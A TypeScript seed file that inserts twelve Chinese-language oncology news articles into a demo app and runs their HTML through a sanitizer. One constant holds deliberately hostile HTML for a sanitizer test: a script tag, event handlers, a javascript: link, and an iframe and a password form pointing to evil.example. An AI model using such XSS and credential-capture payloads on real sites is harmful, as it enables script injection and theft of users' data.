// Demo news: five categories of articles for the home tab, written as the editors would, their HTML
// through the same allowlist as every stored article (one of them arrives hostile).
import type { Seed } from '../../db/seed'
import { cleanHtml } from '../../lib/rich-text'

/**
 * Milliseconds, since the ages built from it are subtracted from `settings.now()`.
 */
const HOUR = 3600 * 1000

/** The packaged pictures an article written on the server may show. */
export const packagedPicture = (src: string) => (/^\/static\/[a-z0-9/-]+\.png$/.test(src) ? src : undefined)

/**
 * One article as typed in below. The body comes from `paragraphs` unless `html` is set, in which
 * case the paragraphs are ignored.
 */
interface Article {
  title: string
  source: string
  /**
   * Number in the file name `/static/news/cover-N.png`. It gives the list picture and, for
   * articles made of paragraphs, the picture that closes the body.
   */
  cover: number
  paragraphs: string[]
  /** raw HTML instead of the paragraphs */
  html?: string
  /**
   * Starting value of `read_number`; later reads are counted on top of it.
   */
  read: number
}

/**
 * The text goes in unescaped, so a literal `<` or `&` in a paragraph would be read as markup.
 */
const p = (text: string) => `<p>${text}</p>`

/**
 * Mixes markup that must be stripped (script, event handlers, a `javascript:` link, iframe, form,
 * a style that loads a picture) with text and one packaged picture that must survive. `src="x"`
 * does not match `packagedPicture`, while `/static/news/cover-2.png` does. The news test looks for
 * both the removed and the kept parts, so change them together.
 */
export const HOSTILE_ARTICLE_HTML =
  '<p>复查前一晚请保证睡眠，空腹抽血。</p>' +
  '<script>alert("xss")</script>' +
  '<img src="x" onerror="alert(1)">' +
  '<p onclick="steal()">点击<a href="javascript:alert(2)">这里</a>查看复查清单。</p>' +
  '<iframe src="https://evil.example/"></iframe>' +
  '<p style="text-align:center;background:url(https://evil.example/t.png)">检查前请带好既往影像资料。</p>' +
  '<img src="/static/news/cover-2.png" alt="复查清单">' +
  '<form action="https://evil.example/"><input name="pwd"></form>'

/**
 * Array order matters twice: a category's index becomes its `sort`, and articles further down get
 * higher ids and later dates. The news test expects the first category's name and looks up one
 * article by its title.
 */
const CATEGORIES: { name: string; articles: Article[] }[] = [
  {
    name: '前沿资讯',
    articles: [
      {
        title: '小细胞肺癌免疫联合化疗：一线治疗的新选择',
        source: 'Tavoro医学编辑部',
        cover: 1,
        read: 1820,
        paragraphs: [
          '广泛期小细胞肺癌进展快、易复发，过去二十多年一线治疗以含铂双药化疗为主。',
          '近年来，PD-L1 抑制剂联合依托泊苷和铂类的方案在多项临床研究中延长了总生存期，已被国内外指南推荐为一线标准方案之一。',
          '需要提醒的是，免疫治疗可能带来甲状腺功能异常、肺炎、皮疹等免疫相关不良反应，治疗期间请按医嘱定期复查甲功、肝肾功能和胸部 CT。',
        ],
      },
      {
        title: '液体活检能代替组织活检吗？专家这样说',
        source: '肿瘤精准医学周刊',
        cover: 2,
        read: 960,
        paragraphs: [
          '血液中的循环肿瘤 DNA（ctDNA）可以反映肿瘤的基因变化，抽一管血即可检测，尤其适合无法再次穿刺的患者。',
          '但液体活检存在一定的假阴性，组织样本仍是诊断和分型的金标准；两者更多是互为补充的关系。',
        ],
      },
      {
        title: 'EGFR 突变肺癌耐药后怎么办',
        source: 'Tavoro医学编辑部',
        cover: 5,
        read: 1340,
        paragraphs: [
          '一代、二代 EGFR-TKI 治疗一段时间后，大约一半的患者会出现 T790M 突变导致耐药。',
          '耐药后再次进行基因检测非常重要，可以帮助医生判断是否适合换用三代药物或参加临床试验。',
        ],
      },
    ],
  },
  {
    name: '治疗指南',
    articles: [
      {
        title: '化疗期间白细胞低，饮食和生活要注意什么',
        source: '肿瘤内科护理组',
        cover: 3,
        read: 2210,
        paragraphs: [
          '化疗后 7 到 14 天是白细胞最低的时候，这段时间要尽量少去人多的地方，外出佩戴口罩。',
          '饮食上保证优质蛋白，如鸡蛋、鱼肉、豆制品；生食和未洗净的水果要避免。出现 38℃ 以上发热请及时就医。',
        ],
      },
      {
        title: '复查前的准备清单',
        source: 'Tavoro医学编辑部',
        cover: 2,
        read: 640,
        paragraphs: [],
        html: HOSTILE_ARTICLE_HTML,
      },
      {
        title: '靶向药漏服了一次，需要补吗',
        source: '临床药师门诊',
        cover: 5,
        read: 1575,
        paragraphs: [
          '多数每日一次的靶向药，如果距离下次服药超过 12 小时，可以尽快补服；不足 12 小时则跳过，不要一次吃双倍剂量。',
          '具体药物请以说明书和药师建议为准，漏服情况也要记录下来告诉医生。',
        ],
      },
    ],
  },
  {
    name: '营养康复',
    articles: [
      {
        title: '放疗后口干、吞咽痛，这样吃更舒服',
        source: '营养科',
        cover: 6,
        read: 880,
        paragraphs: [
          '头颈部放疗常引起口干和黏膜炎，可少量多餐，选择温凉、软烂、湿润的食物，如蒸蛋、粥、豆腐羹。',
          '避免辛辣、过烫和粗糙食物，多用清水或淡盐水漱口，保持口腔清洁。',
        ],
      },
      {
        title: '术后康复：从下床走第一步开始',
        source: '康复医学科',
        cover: 4,
        read: 730,
        paragraphs: [
          '肺部手术后早期下床活动可以减少肺部感染和血栓的风险。',
          '从床边坐起、站立，到在病房内慢走，循序渐进，每次以不感到明显气喘为度。',
        ],
      },
    ],
  },
  {
    name: '医保政策',
    articles: [
      {
        title: '多款抗癌药纳入医保目录，报销前要了解这几点',
        source: '医保政策解读',
        cover: 2,
        read: 3020,
        paragraphs: [
          '新版医保药品目录新增了多款肿瘤靶向药和免疫治疗药物，患者自付费用明显下降。',
          '报销需要符合限定的适应症，通常要提供病理报告和基因检测结果，请提前向主治医生和医保窗口确认。',
        ],
      },
      {
        title: '异地就医备案怎么办理',
        source: '医保政策解读',
        cover: 4,
        read: 1190,
        paragraphs: [
          '跨省异地就医可以通过国家医保服务平台 App 或参保地医保经办机构办理备案。',
          '备案成功后在就医地定点医院直接结算，省去先垫付再回参保地报销的麻烦。',
        ],
      },
    ],
  },
  {
    name: '病友故事',
    articles: [
      {
        title: '确诊三年后，她开始在病房教大家做手工',
        source: 'Tavoro社区',
        cover: 6,
        read: 2650,
        paragraphs: [
          '“刚确诊的时候我整夜睡不着，后来发现和病友聊天、动手做点东西，心里会踏实很多。”',
          '如今她每周都会去病房，教正在化疗的病友折纸、编手绳，也把自己的复查经验写成笔记分享出来。',
        ],
      },
      {
        title: '陪父亲走过的那段化疗时光',
        source: 'Tavoro社区',
        cover: 3,
        read: 1480,
        paragraphs: [
          '作为家属，最难的不是跑医院，而是看着亲人难受却帮不上忙。',
          '后来我学会了记录每次化疗后的反应，提前准备好止吐药和清淡的饭菜，父亲说这是他最安心的时候。',
        ],
      },
    ],
  },
]

/**
 * Works in two passes: categories go in first, because their generated ids are needed for the
 * article rows, and then the articles go in as one flat list.
 */
export const newsSeed: Seed = {
  name: 'news',
  async run(trx, settings) {
    // Read once, so that all the ages count back from the same instant.
    const now = settings.now()
    let age = 0
    const inserts: { category_id: number; article: Article }[] = []
    // The index is stored as `sort`, from 0 for the first category to 4 for the last.
    for (const [sort, category] of CATEGORIES.entries()) {
      const { id } = await trx
        .insertInto('news_categories')
        .values({ name: category.name, sort })
        .returning('id')
        .executeTakeFirstOrThrow()
      // Collected rather than inserted here, because the ages below need the total number of
      // articles.
      for (const article of category.articles) inserts.push({ category_id: id, article })
    }
    // Oldest first, so that the newest article has the highest id.
    const total = inserts.length
    // One insert at a time, awaited, so that ids follow the order of the list.
    for (const [i, { category_id, article }] of inserts.entries()) {
      // Articles are spaced seven hours apart. With 12 of them, the first (i = 0) is 12 * 7 = 84
      // hours old and the last (i = 11) is 7 hours old, so none is dated now or in the future, and
      // dates rise together with ids.
      age = (total - i) * 7 * HOUR
      // `+` binds tighter than `??`, so the closing cover picture belongs to the paragraph branch
      // only; an article with its own `html` is taken exactly as written before cleaning.
      const raw =
        article.html ??
        article.paragraphs.map(p).join('') + `<img src="/static/news/cover-${article.cover}.png" alt="">`
      await trx
        .insertInto('news_articles')
        .values({
          category_id,
          title: article.title,
          source: article.source,
          img: `/static/news/cover-${article.cover}.png`,
          content: cleanHtml(raw, packagedPicture),
          read_number: article.read,
          created_at: now - age,
        })
        .execute()
    }
  },
}
